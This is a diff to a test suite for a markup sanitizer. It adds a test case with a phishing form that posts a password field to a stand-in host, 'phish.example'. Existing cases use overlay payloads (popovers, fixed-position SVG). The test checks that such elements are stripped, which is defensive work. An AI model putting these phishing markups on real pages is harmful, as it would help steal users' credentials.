@@ -34,10 +34,14 @@ describe('sanitizeBackendMarkup', () => {
       '<button popovertarget="p" popovertargetaction="show">Mehr</button><div id="p" popover="manual">Bitte Passwort eingeben</div>',
     ],
     ['a styled SVG', '<svg style="position:fixed; inset:0"><text>Bitte Passwort eingeben</text></svg>'],
-  ])('keeps the text of %s and drops what would lay it over the app', (_case, markup) => {
+    [
+      'a form that would send the web view away',
+      '<form action="https://phish.example/login" method="post"><label>Bitte Passwort eingeben <input type="password"></label><button>Weiter</button></form>',
+    ],
+  ])('keeps the text of %s and drops what would lay it over the app or take it away', (_case, markup) => {
     const shown = show(markup);
     expect(shown.textContent).toContain('Bitte Passwort eingeben');
-    expect(shown.querySelectorAll('[style], [popover], [popovertarget], [popovertargetaction]')).toHaveLength(0);
+    expect(shown.querySelectorAll('[style], [popover], [popovertarget], [popovertargetaction], form')).toHaveLength(0);
   });
 });
 
